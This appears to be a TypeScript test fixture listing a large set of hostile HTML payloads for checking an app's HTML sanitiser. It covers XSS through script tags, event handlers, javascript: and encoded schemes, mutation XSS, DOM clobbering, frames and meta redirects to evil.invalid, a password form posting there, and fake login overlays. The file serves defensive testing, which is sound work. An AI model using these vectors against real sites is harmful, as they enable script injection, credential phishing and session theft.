// Hostile HTML for the outside-content sinks (rich-text view, answer editor). `$F` is code that raises
// the page's flag (window.__flag(n)) if it ever runs; a payload that needs no code to do harm (an
// overlay, a frame, a form) is caught by the browser test's other checks instead.

export interface Payload {
  family: string
  html: string
}

const list: Payload[] = []
const add = (family: string, ...htmls: string[]) => htmls.forEach((html) => list.push({ family, html }))

// ---- script tags in many spellings ----
add(
  'script',
  '<script>$F</script>',
  '<SCRIPT>$F</SCRIPT>',
  '<ScRiPt>$F</sCrIpT>',
  '<script type="module">$F</script>',
  '<script/src="data:text/javascript,$F"></script>',
  '<script src=data:,$F></script>',
  '<script\n>$F</script\n>',
  '<scr<script>ipt>$F</scr</script>ipt>',
  '<<script>script>$F<</script>/script>',
  '<svg><script>$F</script></svg>',
  '<svg><script href="data:,$F"></script></svg>',
  '<svg><script xlink:href="data:,$F"></script></svg>',
  '<math><script>$F</script></math>',
  '<script>/*</script><img src=x onerror=$F>*/</script>',
  '<p>a<script defer>$F</script>b</p>',
  '<script for=window event=onload>$F</script>',
)

// ---- event handlers on many tags ----
add(
  'handler',
  '<img src=x onerror=$F>',
  '<IMG SRC=x ONERROR=$F>',
  '<img src="x" onerror="$F">',
  '<img/src/onerror=$F>',
  '<img src=x onerror\n=$F>',
  '<img src onerror=$F>',
  '<img src="https://cdn.invalid/a.png" onload=$F onerror=$F>',
  '<svg onload=$F></svg>',
  '<svg><g onload=$F></g></svg>',
  '<svg><image href=x onerror=$F></image></svg>',
  '<svg><animate onbegin=$F attributeName=x dur=1s></animate></svg>',
  '<svg><set onbegin=$F attributeName=x to=1></set></svg>',
  '<body onload=$F>',
  '<body onpageshow=$F>',
  '<video src=x onerror=$F></video>',
  '<video><source onerror=$F></video>',
  '<audio src=x onerror=$F></audio>',
  '<details open ontoggle=$F><summary>x</summary></details>',
  '<div onmouseover=$F style="height:60px">hover</div>',
  '<div onclick=$F>tap</div>',
  '<a onclick=$F>tap</a>',
  '<p onfocus=$F tabindex=1 autofocus>x</p>',
  '<input autofocus onfocus=$F>',
  '<select autofocus onfocus=$F></select>',
  '<textarea autofocus onfocus=$F></textarea>',
  '<marquee onstart=$F>x</marquee>',
  '<object data=x onerror=$F></object>',
  '<iframe onload=$F></iframe>',
  '<img src=x onerror="&#36;&#70;" onerror=$F>',
  '<img src=x onError=$F>',
  '<div onpointerenter=$F style="width:100%;height:80px">x</div>',
  '<span onanimationstart=$F style="animation:spin 1s">x</span>',
  '<style onload=$F></style>',
  '<link rel=stylesheet href=x onerror=$F>',
  '<img src=x:alert(1) onerror=eval(src)>',
)

// ---- dangerous schemes in every URL attribute ----
const SCHEMES = [
  'javascript:$F',
  'JaVaScRiPt:$F',
  ' javascript:$F',
  '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$F',
  '&#x6A;avascript&colon;$F',
  'java&#x09;script:$F',
  'java&#x0A;script:$F',
  '&#x01;javascript:$F',
  'data:text/html,<script>parent.$F</script>',
  'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19mbGFnKDApPC9zY3JpcHQ+',
  'vbscript:msgbox(1)',
]
const URL_SINKS: ((url: string) => string)[] = [
  (u) => `<a href="${u}">link</a>`,
  (u) => `<img usemap="#m" src="x"><map name="m"><area shape="default" href="${u}"></map>`,
  (u) => `<svg><a xlink:href="${u}"><text x="10" y="20">svg link</text></a></svg>`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<embed src="${u}">`,
  (u) => `<object data="${u}"></object>`,
  (u) => `<form action="${u}"><button>go</button></form>`,
  (u) => `<button formaction="${u}">go</button>`,
  (u) => `<img src="${u}">`,
  (u) => `<video poster="${u}"></video>`,
  (u) => `<math href="${u}"><mi>x</mi></math>`,
]
URL_SINKS.forEach((sink, i) =>
  // every scheme through the link sinks, the first few through the rest
  SCHEMES.slice(0, i < 3 ? SCHEMES.length : 4).forEach((scheme) => add('url', sink(scheme))),
)

// ---- frames ----
add(
  'frame',
  '<iframe srcdoc="<script>parent.$F</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.$F&gt;"></iframe>',
  '<iframe src="https://evil.invalid/"></iframe>',
  '<frameset><frame src="https://evil.invalid/"></frameset>',
  '<portal src="https://evil.invalid/"></portal>',
  '<object type="text/html" data="https://evil.invalid/"></object>',
  '<embed type="text/html" src="https://evil.invalid/">',
  '<iframe class="ql-video" frameborder="0" allowfullscreen="true" src="https://www.video.invalid/embed/1"></iframe>',
)

// ---- style tricks: lift, move or cover the app ----
add(
  'style',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">cover</div>',
  '<div style="position:absolute;top:-300px;left:0;width:100%;height:600px;background:#f00">x</div>',
  '<div style="z-index:9999;margin-top:-400px;height:400px;background:#f00">x</div>',
  '<div style="margin:-1000px 0 0 -1000px;width:3000px;height:3000px;background:#f00">x</div>',
  '<div style="transform:translateY(-500px);height:300px;background:#f00">x</div>',
  '<div style="-webkit-transform:scale(20);background:#f00">x</div>',
  '<div style="translate:0 -400px;height:200px;background:#f00">x</div>',
  '<div style="width:100vw;height:100vh;background:#f00">x</div>',
  '<a href="https://evil.invalid/" style="display:grid;width:100vw;height:100vh;margin-top:-50vh;background:#f00">back</a>',
  '<div style="outline:2000px solid #f00">x</div>',
  '<div style="box-shadow:0 0 0 2000px #f00">x</div>',
  '<div style="position:sticky;top:0;z-index:99999;background:#f00">x</div>',
  '<div style="zoom:50;background:#f00">x</div>',
  '<p style="font-size:10px;letter-spacing:-5px;margin-left:-2000px">x</p>',
  '<style>body{display:none}*{background:#f00!important}</style><p>x</p>',
  '<div style="background:url(https://evil.invalid/t.png)">x</div>',
  '<div style="background-image:image-set(\'https://evil.invalid/t.png\' 1x)">x</div>',
  '<div style="posi\\tion:fixed;top:0;height:100px;width:100%;background:#f00">x</div>',
  '<div style="position:fixed !important;top:0;height:100px;width:100%;background:#f00">x</div>',
  '<div style="min-width:5000px;min-height:5000px;background:#f00">x</div>',
  '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP8AAP///yH5BAAAAAAALAAAAAABAAEAAAICRAEAOw==" style="position:fixed;top:0;left:0;width:100vw;height:100vh">',
  '<svg width="5000" height="5000" style="margin-top:-2500px"><rect width="5000" height="5000" fill="#f00"/></svg>',
  '<div popover="manual" id="pop">popover</div>',
  '<dialog open style="position:fixed;top:0">dialog</dialog>',
)

// ---- meta refresh, base, link ----
add(
  'meta',
  '<meta http-equiv="refresh" content="0;url=javascript:$F">',
  '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">',
  '<meta http-equiv="set-cookie" content="token=x">',
  '<base href="https://evil.invalid/"><a href="/pages/my/my">x</a>',
  '<base target="_top"><a href="https://x.invalid/">x</a>',
  '<link rel="import" href="https://evil.invalid/x.html">',
)

// ---- forms and look-alike controls ----
add(
  'form',
  '<form action="https://evil.invalid/"><input name="password" type="password"><button>登录</button></form>',
  '<input type="text" placeholder="请输入手机号">',
  '<button type="button">确定</button>',
  '<select><option>A</option></select>',
  '<textarea>answer</textarea>',
  '<isindex action="javascript:$F">',
  '<input type="image" src="x" onerror=$F>',
  '<keygen autofocus onfocus=$F>',
)

// ---- mutation XSS through svg, math, noscript, template ----
add(
  'mxss',
  '<svg></p><style><a id="</style><img src=x onerror=$F>">',
  '<math><mtext><table><mglyph><style><img src=x onerror=$F>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src=x onerror=$F>">',
  '<noscript><p title="</noscript><img src=x onerror=$F>">',
  '<template><img src=x onerror=$F></template>',
  '<template><script>$F</script></template><p>t</p>',
  '<svg><foreignObject><img src=x onerror=$F></foreignObject></svg>',
  '<form><math><mtext></form><form><mglyph><style></math><img src=x onerror=$F>',
  '<svg><style><img src=x onerror=$F></style></svg>',
  '<xmp><img src=x onerror=$F></xmp>',
  '<textarea><img src=x onerror=$F></textarea>',
  '<title><img src=x onerror=$F></title>',
  '<svg><desc><img src=x onerror=$F></desc></svg>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=$F></annotation-xml></math>',
)

// ---- broken and odd markup ----
add(
  'broken',
  '<img src=x onerror=$F',
  '<img """><script>$F</script>">',
  '<a href="https://x.invalid/"<img src=x onerror=$F>>x</a>',
  '<div title="a" <img src=x onerror=$F>>x</div>',
  '<<img src=x onerror=$F>',
  '<img src=`x` onerror=$F>',
  '<img src=x onerror=$F//',
  '</p><img src=x onerror=$F><p>',
  '<!--<img src=x onerror=$F>-->',
  '<!--><img src=x onerror=$F>-->',
  '<![CDATA[<img src=x onerror=$F>]]>',
  '<img src=x\x00 onerror=$F>',
)

// ---- DOM clobbering ----
add(
  'clobber',
  '<img name="getElementById"><img name="cookie">',
  '<a id="__flag" href="https://x.invalid/">x</a>',
  '<form id="config"><input name="apiBase" value="https://evil.invalid"></form>',
  '<a id="app">x</a><div id="app">y</div>',
  '<img id="__runtime" name="__runtime">',
  '<div data-page-scroller data-active="true" id="probe-slot">x</div>',
  '<object id="platform"></object>',
)

// ---- look-alike app UI ----
add(
  'lookalike',
  '<div class="van-overlay" style="background:rgba(0,0,0,.7)"></div><div class="van-popup van-popup--center">请重新登录</div>',
  '<div class="van-toast van-toast--middle">登录已过期</div>',
  '<div class="van-nav-bar van-nav-bar--fixed"><div class="van-nav-bar__left">返回</div></div>',
  '<div class="van-dialog"><div class="van-dialog__header">提示</div><div class="van-dialog__footer">确定</div></div>',
  '<div class="rt-tabbar rt-page" data-route="pages/index/index">学习</div>',
  '<div class="ql-tooltip ql-editing"><input type="text"><a class="ql-action"></a></div>',
  '<div class="work-card"><button class="work-card__btn work-card__btn--solid">去完成</button></div>',
  '<a href="https://evil.invalid/login" class="van-button van-button--primary van-button--block">立即登录</a>',
)

export const PAYLOADS: readonly Payload[] = list
